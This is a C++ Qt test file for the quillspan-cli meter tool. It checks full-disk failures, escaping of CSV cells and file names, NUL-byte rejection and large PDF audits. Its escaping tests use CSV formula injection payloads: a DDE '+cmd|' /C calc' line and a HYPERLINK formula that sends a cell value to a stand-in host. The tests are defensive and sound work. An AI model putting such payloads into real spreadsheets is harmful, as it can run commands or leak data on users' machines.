// SPDX-License-Identifier: MIT
// The files quillspan-cli writes: whole or not at all, a failure said and
// given exit status 5 (on a real full disk, a small tmpfs); cells and file
// names a spreadsheet shows as text; a large audit's PDF complete; and a
// manifest with a NUL byte refused with the whole reason.
#include "support/CliProcess.h"
#include "support/SmallDisk.h"

#include "cli/CsvText.h"
#include "cli/FleetAuditSheet.h"
#include "cli/TagFileName.h"
#include "editor/SettingsArray.h"
#include "files/SettingsFileIO.h"

#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QProcess>
#include <QRegularExpression>
#include <QTemporaryDir>
#include <QtTest>

using testing::CliResult;
using testing::deviceOf;
using testing::runCli;
using testing::startSimMeter;
using Meter = std::unique_ptr<sim::MeterSimulator>;

namespace {

QString writeText(const QString &path, const QByteArray &text)
{
    QFile f(path);
    if (!f.open(QIODevice::WriteOnly) || f.write(text) != text.size())
        return {};
    return path;
}

QByteArray readText(const QString &path)
{
    QFile f(path);
    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
}

// An audit of `meters` meters: in turn not read, as the manifest says, and
// drifted in two fields; tags "TT-<n>".
cli::AuditSheet bigSheet(int meters)
{
    cli::AuditSheet sheet{"plant.csv", "2024-05-01T10:00:00", {}, {}};
    for (int i = 0; i < meters; ++i) {
        cli::AuditedMeter m{"TT-" + std::to_string(i), "/dev/ttyS" + std::to_string(i % 4), "", 0, "", {}};
        if (i % 3 == 0) {
            m.status = 4;
            m.error = "The serial port does not exist";
        } else {
            m.meter = "QX-2700 (Panel Mount) version 6.50";
        }
        if (i % 3 == 2) {
            m.status = 1;
            m.drifts.push_back({"alarmHigh", "12.345", "150.000", device::Field::AlarmHigh, 12.345, 150, 1, 1});
            m.drifts.push_back({"alarmLowOn", "on", "off", device::Field::AlarmLowOn, 1, 0, 1, 1});
        }
        sheet.meters.push_back(std::move(m));
    }
    return sheet;
}

} // namespace

class CliOutputsTest : public QObject {
    Q_OBJECT
    QTemporaryDir dir_;

private slots:
    void initTestCase()
    {
        editor::DeviceSettings s;
        s.inputClass = 1;
        s.alarmHigh = 12.345f;
        QVERIFY(files::WriteSettingsFile(dir_.filePath("voltage.qsf").toStdString(), editor::SettingsToArray(s)));
        qputenv("XDG_DATA_HOME", dir_.filePath("data").toUtf8());
    }

    // Each file the command line writes, onto a disk with room for some or
    // none of it: the failure is said, the exit status is 5, nothing claims
    // a backup restores, and what is on the disk is whole (no file cut
    // short, no temporary file left).
    void fullDiskIsAFailure_data()
    {
        QTest::addColumn<QStringList>("args"); // DISK: the full disk; PLANT: the manifest; PORT: a meter
        QTest::addColumn<int>("freePages");
        QTest::addColumn<QString>("says");
        QTest::addColumn<QStringList>("written"); // the files that fit
        const QString noSpace = "No space left on device";
        QTest::newRow("audit CSV") << QStringList{"fleet", "audit", "--csv", "DISK/audit.csv", "PLANT"} << 0
                                   << "the audit could not be saved to DISK/audit.csv: " + noSpace << QStringList{};
        QTest::newRow("audit PDF") << QStringList{"fleet", "audit", "--pdf", "DISK/audit.pdf", "PLANT"} << 0
                                   << "the audit could not be saved to DISK/audit.pdf: " + noSpace << QStringList{};
        QTest::newRow("backup, no room") << QStringList{"fleet", "backup", "PLANT", "DISK/b"} << 0
                                         << "could not be saved to DISK/b/" << QStringList{};
        QTest::newRow("backup's index") << QStringList{"fleet", "backup", "PLANT", "DISK/b"} << 2
                                        << "the backup's index could not be saved: DISK/b/STAMP/index.json: " + noSpace
                                        << QStringList{"b/STAMP/TT-1.qsf", "b/STAMP/TT-2.qsf"};
        QTest::newRow("backup's manifest")
            << QStringList{"fleet", "backup", "PLANT", "DISK/b"} << 3
            << "the backup's index could not be saved: DISK/b/STAMP/manifest.csv: " + noSpace
            << QStringList{"b/STAMP/TT-1.qsf", "b/STAMP/TT-2.qsf", "b/STAMP/index.json"};
        QTest::newRow("read -o") << QStringList{"--port", "PORT", "read", "-o", "DISK/a.qsf"} << 0
                                 << "could not be saved to DISK/a.qsf" << QStringList{};
    }
    void fullDiskIsAFailure()
    {
        QFETCH(QStringList, args);
        QFETCH(int, freePages);
        QFETCH(QString, says);
        QFETCH(QStringList, written);
        Meter a = startSimMeter(), b = startSimMeter();
        QVERIFY(a && b);
        const QString plant =
            writeText(dir_.filePath("plant.csv"), QString("port,tag,file\n%1,TT-1,voltage.qsf\n%2,TT-2,voltage.qsf\n")
                                                      .arg(deviceOf(a), deviceOf(b))
                                                      .toUtf8());
        const QString disk = dir_.filePath("disk");
        testing::SmallDisk full(disk);
        QVERIFY2(full.fill(freePages), qPrintable(full.why()));
        args.replaceInStrings("DISK", disk).replaceInStrings("PLANT", plant).replaceInStrings("PORT", deviceOf(a));

        const CliResult r = runCli(args);
        QCOMPARE(r.status, 5);
        const QStringList folders = QDir(disk + "/b").entryList(QDir::Dirs | QDir::NoDotAndDotDot);
        says.replace("DISK", disk).replace("STAMP", folders.value(0));
        QVERIFY2((r.out + r.err).contains(says), qPrintable(r.out + r.err + "\nlacks: " + says));
        QVERIFY2(!r.out.contains("; fleet apply"), qPrintable(r.out));
        if (args.contains("backup"))
            QVERIFY2(r.out.contains(", but without a manifest that restores them\n"), qPrintable(r.out));
        QCOMPARE(full.files(), written.replaceInStrings("STAMP", folders.value(0)));
        for (const QString &file : written) {
            const QString path = QDir(disk).filePath(file);
            editor::SettingsArray settings{};
            if (file.endsWith(".qsf"))
                QVERIFY(files::ReadSettingsFile(path.toStdString(), &settings));
            else
                QVERIFY(!QJsonDocument::fromJson(readText(path)).array().isEmpty());
        }
    }

    // A cell a spreadsheet would take for a formula is written as text; a
    // number, negative or not, stays a number; and what is written reads
    // back as it was.
    void csvCellsAreText_data()
    {
        QTest::addColumn<QString>("cell");
        QTest::addColumn<QString>("written");
        QTest::newRow("=") << R"x(=HYPERLINK("http://x.invalid/?"&A1,"click"))x"
                           << R"x("'=HYPERLINK(""http://x.invalid/?""&A1,""click"")")x";
        QTest::newRow("+") << "+cmd|' /C calc'!A0"
                           << "\"'+cmd|' /C calc'!A0\"";
        QTest::newRow("@") << "@SUM(1+1)"
                           << "\"'@SUM(1+1)\"";
        QTest::newRow("-") << "-2+3"
                           << "\"'-2+3\"";
        QTest::newRow("- alone") << "-"
                                 << "\"'-\"";
        QTest::newRow("tab") << "\tx"
                             << "\"'\tx\"";
        QTest::newRow("carriage return") << "\rx"
                                         << "\"'\rx\"";
        QTest::newRow("negative number") << "-5.250"
                                         << "-5.250";
        QTest::newRow("signed number") << "+3"
                                       << "+3";
        QTest::newRow("number with exponent") << "-1.5e-3"
                                              << "-1.5e-3";
        QTest::newRow("apostrophe we would strip") << "'=x"
                                                   << "\"''=x\"";
        QTest::newRow("apostrophe we keep") << "'x"
                                            << "'x";
        QTest::newRow("formula sign inside") << "TT=1"
                                             << "TT=1";
        QTest::newRow("comma") << "a,b"
                               << "\"a,b\"";
    }
    void csvCellsAreText()
    {
        QFETCH(QString, cell);
        QFETCH(QString, written);
        const QString line = cli::CsvLine({cell, "x"});
        QCOMPARE(line, written + ",x\r\n");
        std::vector<cli::CsvRow> rows;
        cli::Message why;
        QVERIFY(cli::ParseCsv(line, &rows, &why));
        QCOMPARE(rows.size(), size_t(1));
        QCOMPARE(rows[0].cells, (QStringList{cell, "x"}));
    }

    // No file name made from a tag begins with a character a spreadsheet
    // or a shell would take for more than a name.
    void tagFileNames_data()
    {
        QTest::addColumn<QString>("tag");
        QTest::addColumn<QString>("name");
        QTest::newRow("=") << "=SUM(1)"
                           << "%3DSUM(1).qsf";
        QTest::newRow("+") << "+cmd"
                           << "%2Bcmd.qsf";
        QTest::newRow("-") << "-5.250"
                           << "%2D5.250.qsf";
        QTest::newRow("@") << "@SUM"
                           << "%40SUM.qsf";
        QTest::newRow("tab") << "\tx"
                             << "%09x.qsf";
        QTest::newRow("carriage return") << "\rx"
                                         << "%0Dx.qsf";
        QTest::newRow("inside") << "a=+-@b"
                                << "a=+-@b.qsf";
    }
    void tagFileNames()
    {
        QFETCH(QString, tag);
        QFETCH(QString, name);
        QCOMPARE(QString::fromStdString(cli::TagFileName(tag.toStdString())), name);
    }

    // Tags a spreadsheet would run as formulas, in the audit's CSV and the
    // backup's manifest and file names; restoring the backup gives each
    // meter its settings back under its own tag.
    void formulaTagsEndToEnd()
    {
        const QStringList tags{R"(=HYPERLINK("http://x.invalid/?"&A1,"click"))", "+cmd|' /C calc'!A0", "@SUM(1+1)",
                               "-5.250"};
        std::vector<Meter> meters;
        QString rows = "port,tag,file\n";
        for (const QString &tag : tags) {
            meters.push_back(startSimMeter());
            QVERIFY(meters.back());
            rows += deviceOf(meters.back()) + ",\"" + QString(tag).replace("\"", "\"\"") + "\",voltage.qsf\n";
        }
        const QString plant = writeText(dir_.filePath("formulas.csv"), rows.toUtf8());

        const QString csv = dir_.filePath("formulas-audit.csv");
        QCOMPARE(runCli({"fleet", "audit", "--csv", csv, plant}).status, 1);
        const QString audit = QString::fromUtf8(readText(csv));
        QVERIFY2(audit.contains("\r\n\"'=HYPERLINK(\"\"http://x.invalid/?\"\"&A1,\"\"click\"\")\",inputClass,"),
                 qPrintable(audit));
        QVERIFY2(audit.contains("\r\n\"'+cmd|' /C calc'!A0\",") && audit.contains("\r\n\"'@SUM(1+1)\",") &&
                     audit.contains("\r\n-5.250,"),
                 qPrintable(audit));

        QCOMPARE(runCli({"fleet", "apply", plant}).status, 0);
        const QString backups = dir_.filePath("formula-backups");
        QCOMPARE(runCli({"fleet", "backup", plant, backups}).status, 0);
        const QDir folder(QDir(backups).filePath(QDir(backups).entryList(QDir::Dirs | QDir::NoDotAndDotDot).value(0)));
        for (const QString &name : folder.entryList(QDir::Files))
            QVERIFY2(!QRegularExpression("^[=+\\-@\t\r]").match(name).hasMatch(), qPrintable(name));
        const QString manifest = QString::fromUtf8(readText(folder.filePath("manifest.csv")));
        QVERIFY2(manifest.contains(",\"'@SUM(1+1)\",%40SUM(1+1).qsf\r\n"), qPrintable(manifest));

        for (const Meter &m : meters)
            m->setState({});
        const CliResult restored = runCli({"--json", "fleet", "apply", folder.filePath("manifest.csv")});
        QCOMPARE(restored.status, 0);
        QStringList restoredTags;
        for (const QJsonObject &o : restored.json())
            restoredTags.append(o["tag"].toString());
        restoredTags.sort();
        QStringList sorted = tags;
        sorted.sort();
        QCOMPARE(restoredTags, sorted);
        for (const Meter &m : meters)
            QCOMPARE(m->state().alarmHigh, 12345);
    }

    // A NUL byte anywhere in a manifest is refused with the row and the
    // column, and the whole reason reaches the user.
    void nulInManifest_data()
    {
        QTest::addColumn<QByteArray>("csv");
        QTest::addColumn<QString>("where");
        // "~" stands for the NUL byte.
        QTest::newRow("column name") << QByteArray("port,tag,alarm~High\n/dev/ttyS0,TT-1,5\n") << "row 1, column 3";
        QTest::newRow("tag") << QByteArray("port,tag\n/dev/ttyS0,TT~X\n") << "row 2, column tag";
        QTest::newRow("quoted port") << QByteArray("port,tag\n\"/dev/tty~S0\",TT-1\n") << "row 2, column port";
        QTest::newRow("beyond the columns") << QByteArray("port,tag\n/dev/ttyS0,TT-1,~\n") << "row 2, column 3";
    }
    void nulInManifest()
    {
        QFETCH(QByteArray, csv);
        QFETCH(QString, where);
        const QString path = writeText(dir_.filePath("nul.csv"), csv.replace('~', '\0'));
        const QString reason = "holds a NUL byte: a manifest is text";
        const CliResult r = runCli({"fleet", "backup", path, dir_.filePath("nul-backups")});
        QCOMPARE(r.status, 2);
        QCOMPARE(r.err, "quillspan-cli: " + path + ": " + where + ": " + reason + "\n(see quillspan-cli --help)\n");
        const CliResult json = runCli({"--json", "fleet", "audit", path});
        QCOMPARE(json.status, 2);
        QCOMPARE(json.json().value(0)["error"].toString(), path + ": " + where + ": " + reason);
    }

    // The audit's PDF of 100,000 rows has every row, page after page.
    void largeAuditPdfIsComplete()
    {
        const cli::AuditSheet sheet = bigSheet(75000); // 100,000 rows
        const QString pdf = dir_.filePath("big.pdf");
        std::string why;
        QVERIFY2(cli::WriteAuditPdf(pdf.toStdString(), sheet, &why), why.c_str());
        QProcess text;
        text.start("pdftotext", {"-raw", pdf, "-"});
        QVERIFY2(text.waitForFinished(600000) && text.exitCode() == 0, "pdftotext (poppler-utils) failed");
        // The typesetter's ligatures ("ﬁ") as their letters.
        const QString shown = QString::fromUtf8(text.readAllStandardOutput()).normalized(QString::NormalizationForm_KC);
        QVERIFY2(shown.contains("75000 meters: 25000 as the manifest says, 25000 drifted (50000 fields), 25000 not "
                                "read"),
                 qPrintable(shown.left(2000)));
        // Every meter's tag, each on a line of its own.
        int found = 0;
        static const QRegularExpression tag("^\\s*TT-(\\d+)\\s", QRegularExpression::MultilineOption);
        std::vector<bool> seen(sheet.meters.size());
        for (auto it = tag.globalMatch(shown); it.hasNext();) {
            const int n = it.next().captured(1).toInt();
            if (n >= 0 && size_t(n) < seen.size() && !seen[n]) {
                seen[n] = true;
                ++found;
            }
        }
        QCOMPARE(found, 75000);
        QVERIFY(shown.contains("alarm low enabled"));
    }
};

QTEST_MAIN(CliOutputsTest)
#include "test_cli_outputs.moc"
